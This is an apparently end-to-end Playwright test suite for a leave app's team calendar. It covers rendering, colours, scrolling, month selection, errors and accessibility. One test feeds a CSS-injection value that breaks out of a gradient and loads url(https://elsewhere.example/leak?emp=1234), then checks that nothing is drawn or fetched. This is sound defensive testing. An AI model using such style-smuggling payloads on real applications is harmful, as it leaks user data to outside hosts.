// The team calendar in Chromium against the local back end, with both clocks stopped on
// Wednesday 10 March 2027.
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { checkA11y, replies, setupE2e } from './harness';
import {
  chooseMonthAndYear,
  fieldsOf,
  goTo,
  holdIdle,
  nextReplyOf,
  releaseIdle,
  replyBody,
  settled,
  signedInAt,
  toMenu,
} from './my-leave-steps';

/**
 * Opens the calendar as a signed-in user and compares the drawn tables with the reply that filled
 * them. Tests on the demo data start from `onTeamCalendar`, which returns the page together with
 * the reply's message. Tests that need a special reply script it first, then sign in and go to the
 * route themselves, because the script must be in place when the screen asks. Columns may be drawn
 * later than rows, so the helpers poll for a finished state before single reads are made.
 */
const e2e = setupE2e();

const rows = (page: Page) => page.locator('.team-calendar .day-row');
/**
 * Reads the text once without polling, so callers that have just changed the month must poll it
 * themselves.
 */
const title = (page: Page) => page.locator('#team-calendar-control-bar').innerText();
/** The member cells of each day row, and the names above them. */
const drawnColumns = (page: Page) =>
  page.evaluate(() => ({
    cells: [...document.querySelectorAll('.team-calendar .day-row')].map(
      (row) => row.querySelectorAll('td.member').length,
    ),
    names: document.querySelectorAll('#team-calendar-names-bar th.rotate-45').length,
  }));
/** How far each of the two tables reaches sideways. */
const widths = (page: Page) =>
  page.evaluate(() =>
    ['.team-calendar .calendar', '#team-calendar-names-bar'].map(
      (selector) => document.querySelector(selector)?.scrollWidth,
    ),
  );

/**
 * One member's single day in the reply. `daysOfTeam` is indexed by member and then by day, the
 * reverse of the table's row and column. The length of `bgColor` picks the look: two entries make
 * a diagonal split, one a plain colour.
 */
interface MemberDayReply {
  value: string;
  isWorkingDay: boolean;
  bgColor: string[];
}

async function onTeamCalendar(options: Parameters<typeof signedInAt>[1] = {}) {
  const page = await signedInAt(e2e, options);
  // The wait starts before the navigation, because `waitForResponse` sees only replies that arrive
  // after it is called; a quick reply would otherwise be missed.
  const reply = replyBody(nextReplyOf(page, 'Read_TeamCalendar'));
  await goTo(page, '/my-leave/team-calendar');
  const message = (await reply).message;
  await expect.poll(() => rows(page).count()).toBe((message.daysOfMonth as unknown[]).length);
  const members = (message.team as unknown[]).length;
  // Rows can stand before all their columns do, so the names are awaited as well. `toMatchObject`
  // compares `names` alone and ignores the cell counts.
  await expect.poll(() => drawnColumns(page)).toMatchObject({ names: members });
  await settled(page);
  return { page, message };
}

/** Picks a month and a year in the dialog and presses "GO". */
async function choose(page: Page, month: string, year: string) {
  await chooseMonthAndYear(page, month, year);
  await page.getByRole('button', { name: 'GO' }).click();
}

describe('the team calendar', () => {
  it('reads the current month and draws a row per day, with weekends and holidays', async () => {
    const { page } = await onTeamCalendar();
    // Index 0 is the read made on opening. The values are strings because they are taken from the
    // posted form fields.
    expect(await fieldsOf(e2e, 'Read_TeamCalendar')).toEqual([
      ['month', '3'],
      ['year', '2027'],
      ['numOfMonthDisplayed', '1'],
    ]);
    expect(await title(page)).toMatch(/^March\s+2027$/);
    expect(await rows(page).count()).toBe(31);
    // 1 March 2027 is a Monday, so the first seven rows run from Monday to Sunday. Rows count from
    // 0: row 5 is Saturday the 6th and row 4 is Friday the 5th.
    const weekdays = await rows(page).locator('td.name').allInnerTexts();
    expect(weekdays.slice(0, 7)).toEqual(['M', 'T', 'W', 'T', 'F', 'S', 'S']);
    expect(await rows(page).nth(5).getAttribute('class')).toBe('day-row weekend');
    expect(await rows(page).nth(4).getAttribute('class')).toBe('day-row weekday');
    // Labour Day, Monday 8 March.
    expect(await rows(page).nth(7).locator('td.number').getAttribute('class')).toBe(
      'number public-holiday',
    );
    expect(await page.locator('.team-calendar-legend-text').allInnerTexts()).toEqual([
      'Public holiday',
      'Full day leave',
      'Partial day leave',
      'Expected to work',
      'Training',
    ]);
  });

  it('colours each cell as the reply says: one colour, a diagonal split of two, or none', async () => {
    const { page, message } = await onTeamCalendar();
    const daysOfTeam = message.daysOfTeam as MemberDayReply[][];
    const cells = page.locator('.team-calendar .day-row');
    // All computed styles are read in one call to the page, giving one array per day row with an
    // entry per member.
    const looks = await cells.evaluateAll((trs) =>
      trs.map((tr) =>
        [...tr.querySelectorAll('td.member')].map((td) => {
          const style = getComputedStyle(td);
          return { image: style.backgroundImage, color: style.backgroundColor };
        }),
      ),
    );
    // A bit mask of the looks met: 1 for a plain colour, 2 for a split. It must end as 3, or a
    // month without coloured cells would pass with nothing compared.
    let seen = 0;
    daysOfTeam.forEach((days, member) => {
      days.forEach((memberDay, row) => {
        // The indexes swap here, since `looks` goes by row and then member while the reply goes by
        // member and then day.
        const look = looks[row]?.[member];
        if (memberDay.bgColor.length === 2) {
          seen |= 2;
          expect(look?.image).toBe(
            'linear-gradient(to right bottom, rgb(255, 255, 0) 50%, rgb(255, 255, 255) 50%)',
          );
        } else if (memberDay.bgColor.length === 1) {
          seen |= 1;
          // A transparent background computes to `rgba(0, 0, 0, 0)`, so this asks for some colour
          // without fixing which.
          expect(look?.color).not.toBe('rgba(0, 0, 0, 0)');
        }
      });
    });
    expect(seen).toBe(3);
  });

  it('lines each name up with its column, also after scrolling sideways', async () => {
    const { page } = await onTeamCalendar();
    // For each name, gives how far its left edge and its width differ from the cell at the same
    // index in the first day row. Both boxes are measured against the viewport, so the figures
    // stay comparable after scrolling.
    const offsets = () =>
      page.evaluate(() => {
        const names = [...document.querySelectorAll('#team-calendar-names-bar th.rotate-45')];
        const cells = [
          ...document.querySelectorAll('.team-calendar .day-row'),
        ][0]?.querySelectorAll('td.member');
        return names.map((name, index) => {
          const column = cells?.[index]?.getBoundingClientRect();
          const head = name.getBoundingClientRect();
          return [head.left - (column?.left ?? 0), head.width - (column?.width ?? 0)];
        });
      });
    const before = await offsets();
    // The demo team has eight members; without this check an empty list would skip the loop and
    // pass.
    expect(before).toHaveLength(8);
    for (const [left, width] of before) {
      // A missing figure becomes 99 and fails, while up to 1 px is allowed for fractional layout.
      expect(Math.abs(left ?? 99)).toBeLessThanOrEqual(1);
      expect(Math.abs(width ?? 99)).toBeLessThanOrEqual(1);
    }

    const scrolled = await page.locator('.team-calendar .calendar').evaluate((block) => {
      // The browser limits `scrollLeft` to the furthest possible position, so asking for the full
      // width goes to the right end, and reading it back gives the real offset.
      block.scrollLeft = block.scrollWidth;
      return block.scrollLeft;
    });
    // At 0 the table would fit the window and the comparison after scrolling would prove nothing.
    expect(scrolled).toBeGreaterThan(0);
    // Scroll events are delivered after the assignment, so the names bar may follow a moment
    // later.
    await expect
      .poll(() => page.locator('#team-calendar-names-bar').evaluate((bar) => bar.scrollLeft))
      .toBe(scrolled);
    for (const [left] of await offsets()) expect(Math.abs(left ?? 99)).toBeLessThanOrEqual(1);
  });

  it('draws the members in view at once and the others in idle time, the tables at their width', async () => {
    const members = 40;
    const days = Array.from({ length: 31 }, (_, index) => index + 1);
    await e2e.control.script(
      'Read_TeamCalendar',
      replies.data({
        month: 3,
        monthOptions: [{ label: 'March', value: 3 }],
        year: 2027,
        yearOptions: [{ label: '2027', value: 2027 }],
        team: Array.from({ length: members }, (_, index) => `Member ${index + 1}`),
        daysOfMonth: days.map((day) => ({
          day,
          isEmpty: false,
          isPublicHoliday: false,
          numOfMemberOnLeave: 0,
        })),
        daysOfWeek: days.map((day) => 'MTWTFSS'[(day - 1) % 7]),
        daysOfTeam: Array.from({ length: members }, (_, member) =>
          days.map((day) => ({
            value: day === member ? 'PL' : '',
            isWorkingDay: true,
            bgColor: day === member ? ['#FFFF00'] : [],
          })),
        ),
      }),
    );
    // `onTeamCalendar` would not do here: it waits for every name, and those stay undrawn while
    // idle callbacks are held.
    const page = await signedInAt(e2e, { viewport: { width: 375, height: 740 } });
    // The hold must be set before the calendar opens. It survives `goTo`, which changes only the
    // hash and so keeps the same document.
    await holdIdle(page);
    await goTo(page, '/my-leave/team-calendar');
    await expect.poll(() => rows(page).count()).toBe(31);
    // As many 40 px columns as the window is wide: those in view and the names leaning into it.
    expect(await drawnColumns(page)).toEqual({ cells: days.map(() => 10), names: 10 });
    const atFirst = await widths(page);

    await releaseIdle(page);
    await expect
      .poll(() => drawnColumns(page))
      .toEqual({ cells: days.map(() => members), names: members });
    // Equal widths before and after mean the undrawn columns already had their room, so the scroll
    // range does not jump as they fill in.
    expect(await widths(page)).toEqual(atFirst);
    expect(await page.getByText('Member 40', { exact: true }).count()).toBe(1);
    // Member 32 is on leave on the 31st, far to the right.
    expect(await rows(page).nth(30).locator('td.member').nth(31).innerText()).toBe('PL');
  });

  it('reads the month before and the month after with the dialog', async () => {
    const { page } = await onTeamCalendar();
    await choose(page, 'February', '2027');
    // Index 1 is the second read, the one "GO" caused; index 0 belongs to the opening.
    expect(await fieldsOf(e2e, 'Read_TeamCalendar', 1)).toEqual([
      ['month', '2'],
      ['year', '2027'],
      ['numOfMonthDisplayed', '1'],
    ]);
    // The title is polled first, as the sign that the new month has arrived; the row count after
    // it is read once.
    await expect.poll(() => title(page)).toMatch(/^February\s+2027$/);
    expect(await rows(page).count()).toBe(28);

    await choose(page, 'April', '2027');
    await expect.poll(() => title(page)).toMatch(/^April\s+2027$/);
    expect(await rows(page).count()).toBe(30);

    // "CANCEL" keeps the choice; a later visit reads the current month again.
    await page.getByRole('button', { name: 'Select month & year' }).click();
    await page.getByRole('combobox', { name: 'Month' }).click();
    await page.getByRole('option', { name: 'July' }).click();
    await page.getByRole('button', { name: 'CANCEL' }).click();
    await page.getByRole('button', { name: 'Select month & year' }).click();
    expect(await page.getByRole('combobox', { name: 'Month' }).innerText()).toBe('July');
    await page.getByRole('button', { name: 'CANCEL' }).click();
    await toMenu(page);
    await goTo(page, '/my-leave/team-calendar');
    await expect.poll(() => title(page)).toMatch(/^March\s+2027$/);
  });

  it('draws no colour it is sent as style text, and fetches nothing from elsewhere', async () => {
    const outside: string[] = [];
    // Pasted into a gradient as text, this would close it early, add an image to fetch, and open a
    // second gradient to take up the remaining stops.
    const leak =
      'red 50%, red 50%), url(https://elsewhere.example/leak?emp=1234), linear-gradient(red';
    await e2e.control.script(
      'Read_TeamCalendar',
      replies.data({
        month: 3,
        monthOptions: [{ label: 'March', value: 3 }],
        year: 2027,
        yearOptions: [{ label: '2027', value: 2027 }],
        team: ['Sam Lee', 'Ana Cruz'],
        daysOfMonth: [{ day: 1, isEmpty: false, isPublicHoliday: false, numOfMemberOnLeave: 1 }],
        daysOfWeek: ['M'],
        daysOfTeam: [
          [{ value: 'PL', isWorkingDay: true, bgColor: [leak, 'red'] }],
          [{ value: '', isWorkingDay: true, bgColor: ['url(https://elsewhere.example/one)'] }],
        ],
      }),
    );
    const page = await signedInAt(e2e);
    // Listening starts after sign-in and before the calendar opens, so requests made while drawing
    // the cells are caught.
    page.on('request', (request) => {
      if (!request.url().startsWith(e2e.origin)) outside.push(request.url());
    });
    await goTo(page, '/my-leave/team-calendar');
    await expect.poll(() => rows(page).count()).toBe(1);
    // The row reads as weekday, day number, number of members on leave in brackets, then the
    // members' values.
    expect(await rows(page).first().innerText()).toMatch(/^M\s+1 \(1\)\s+PL\s*$/);
    const images = await rows(page)
      .locator('td.member')
      .evaluateAll((tds) => tds.map((td) => (td as HTMLElement).style.cssText));
    // The inline style is compared, not the computed one, so colours from style sheets play no
    // part. The plain `red` paired with the first text is not applied either.
    expect(images).toEqual(['', '']);
    expect(outside).toEqual([]);
  });

  it('gives the day table 548 px of a window 800 px high', async () => {
    const { page } = await onTeamCalendar({ viewport: { width: 390, height: 800 } });
    expect((await page.locator('.team-calendar .calendar').boundingBox())?.height).toBe(548);
    const legend = await page.locator('#team-calendar-legends').boundingBox();
    // The legend's top plus its height is its bottom edge, which must meet the foot of the window
    // exactly. A missing legend counts as 0 and fails.
    expect((legend?.y ?? 0) + (legend?.height ?? 0)).toBe(800);
  });

  it('empties the table after an "error" reply', async () => {
    await e2e.control.script(
      'Read_TeamCalendar',
      replies.error('The team calendar is not available.'),
    );
    // The steps are taken by hand because `onTeamCalendar` needs a month's days and members in the
    // reply.
    const page = await signedInAt(e2e);
    await goTo(page, '/my-leave/team-calendar');
    const alert = page.getByRole('dialog', { name: 'Error' });
    await expect.poll(() => alert.innerText()).toContain('The team calendar is not available.');
    await alert.getByRole('button', { name: 'OK' }).click();
    expect(await rows(page).count()).toBe(0);
    expect(await page.locator('#team-calendar-names-bar th.rotate-45').count()).toBe(0);
    expect((await title(page)).trim()).toBe('');
  });

  it('has no serious accessibility faults', async () => {
    const { page } = await onTeamCalendar();
    // The animations have ended by now, so half-faded colours cannot affect the result.
    expect(await checkA11y(page)).toEqual([]);
  });
});
